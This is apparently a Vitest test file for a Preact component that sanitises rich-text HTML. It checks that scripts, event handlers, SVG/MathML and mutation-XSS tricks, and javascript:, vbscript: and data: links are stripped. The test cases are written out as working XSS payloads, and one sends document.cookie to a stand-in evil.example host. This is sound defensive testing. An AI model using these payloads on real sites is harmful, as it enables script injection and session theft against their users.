// @vitest-environment jsdom
import { cleanup, fireEvent, render, screen } from '@testing-library/preact';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { RichText, sanitizeRichText } from './rich-text';

afterEach(cleanup);

/** Parses sanitised output back, so that checks look at elements rather than at spelling. */
function parse(html: string): HTMLElement {
  // Sanitised markup is parsed a second time here, as it is when `RichText` sets it as inner HTML.
  // Markup that changes its meaning between two parses would show up as elements in this tree.
  const root = document.createElement('div');
  root.innerHTML = sanitizeRichText(html);
  return root;
}

/**
 * Elements that run code, load something, submit or change how the page resolves addresses; none
 * may be left in the output.
 */
const ACTIVE = 'script, iframe, object, embed, svg, math, form, input, style, link, meta, img, base';

describe('sanitizeRichText', () => {
  // In the last case the reading depends on the parser: where `noscript` holds raw text, the
  // `</noscript>` inside the title ends it and the image becomes an element; elsewhere it all
  // stays an attribute value.
  it.each([
    ['a script', '<p>Hi</p><script>alert(1)</script>'],
    ['an image with onerror', '<img src=x onerror="alert(1)">'],
    ['an iframe', '<iframe src="https://evil.example"></iframe>'],
    ['SVG with a script', '<svg><script>alert(1)</script><circle onload="alert(1)"/></svg>'],
    ['SVG onload', '<svg onload=alert(1)>'],
    ['MathML', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['an object', '<object data="evil.swf"></object><embed src="evil.swf">'],
    ['a style import', '<style>@import "https://evil.example/x.css";</style><p>text</p>'],
    ['a form', '<form action="https://evil.example"><input name="password"><button>Go</button></form>'],
    ['an event handler', '<p onclick="alert(1)" onmouseover="alert(2)">tap</p>'],
    ['a base tag', '<base href="https://evil.example/">'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['mutation XSS', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ])('removes %s', (_name, html) => {
    const root = parse(html);
    expect(root.querySelector(ACTIVE)).toBeNull();
    // The selector above finds forbidden elements; this loop finds handlers on elements that may
    // stay, such as the `onclick` on the paragraph.
    for (const el of root.querySelectorAll('*')) {
      for (const attr of el.attributes) expect(attr.name).not.toMatch(/^on/i);
    }
  });

  it.each([
    'javascript:alert(1)',
    'JAVASCRIPT:alert(1)',
    ' jav&#x09;ascript:alert(1)',
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'vbscript:msgbox(1)',
    '/relative/path',
    // A web address later in the text does not make the link one.
    'javascript:fetch("https://evil.example/"+document.cookie)',
    'data:text/html,<a href=mailto:x>',
    'x-https://partner.example/',
  ])('drops the address of a link to %j', (href) => {
    const link = parse(`<a href="${href}">win</a>`).querySelector('a');
    expect(link?.textContent).toBe('win');
    expect(link?.hasAttribute('href')).toBe(false);
  });

  it('keeps web and mail links, cut off from the app', () => {
    const root = parse(
      '<a href="https://partner.example/offer" target="_blank" rel="opener">Offer</a> <a href="mailto:help@example.com">Mail</a>',
    );
    const [web, mail] = root.querySelectorAll('a');
    expect(web?.getAttribute('href')).toBe('https://partner.example/offer');
    // The sanitiser's hook removes `target` and overwrites `rel`, so the `opener` given in the
    // markup does not survive.
    expect(web?.hasAttribute('target')).toBe(false);
    expect(web?.getAttribute('rel')).toBe('noopener noreferrer');
    expect(mail?.getAttribute('href')).toBe('mailto:help@example.com');
  });

  it('keeps no data- or aria- attributes, which the app’s own code and styles read', () => {
    const root = parse(
      '<p data-route="myaccount" aria-hidden="true" aria-label="Close" data-x="1">Bonus <span data-testid="t" aria-live="assertive">now</span></p>',
    );
    expect(root.textContent).toBe('Bonus now');
    for (const el of root.querySelectorAll('*')) {
      expect([...el.attributes].map((a) => a.name)).toEqual([]);
    }
  });

  it('keeps formatting, without styles, classes or ids', () => {
    const html =
      '<h2 id="x" class="loader-layer">Bonus</h2><p style="position:fixed">Get <b>100%</b> <i>up</i> to <strong>$500</strong><br><small>T&amp;Cs</small> x<sup>2</sup></p><ul><li>one</li></ul><table><tbody><tr><td colspan="2">cell</td></tr></tbody></table>';
    const root = parse(html);
    expect(root.querySelector('h2')?.textContent).toBe('Bonus');
    // One match for each of the eight selectors: b, i, strong, br, small, sup, li and the cell,
    // which must keep its `colspan`.
    expect(
      root.querySelectorAll('p b, p i, p strong, p br, p small, p sup, ul li, table td[colspan="2"]'),
    ).toHaveLength(8);
    expect(root.querySelector('[style], [class], [id]')).toBeNull();
  });

  // Only strings and numbers count as text, so 42 becomes "42". The array holding markup gives ""
  // because it is not joined into a string first.
  it.each([undefined, null, 42, {}, ['<b>x</b>']])('gives plain output for %j', (value) => {
    expect(sanitizeRichText(value)).toBe(value === 42 ? '42' : '');
  });
});

describe('RichText', () => {
  it('hands a tapped link to onLink instead of following it', () => {
    const onLink = vi.fn();
    render(
      <RichText html={'<p>See <a href="https://partner.example/t"><b>terms</b></a></p>'} onLink={onLink} />,
    );
    // The event is built by hand so that `defaultPrevented` can be read afterwards. It must
    // bubble, because the handler sits on the outer div, and be cancelable, or `preventDefault`
    // would have no effect.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    // The tap lands on the `b` inside the link, so the handler has to climb to the enclosing `a`
    // to find the address.
    fireEvent(screen.getByText('terms'), event);
    expect(event.defaultPrevented).toBe(true);
    expect(onLink).toHaveBeenCalledWith('https://partner.example/t');
  });

  it('follows no link whose address was removed', () => {
    const onLink = vi.fn();
    render(<RichText html={'<a href="javascript:alert(1)">x</a>'} onLink={onLink} />);
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    fireEvent(screen.getByText('x'), event);
    // The `a` element stays without its address, so the click is still cancelled, but there is
    // nothing to hand to `onLink`.
    expect(event.defaultPrevented).toBe(true);
    expect(onLink).not.toHaveBeenCalled();
  });
});
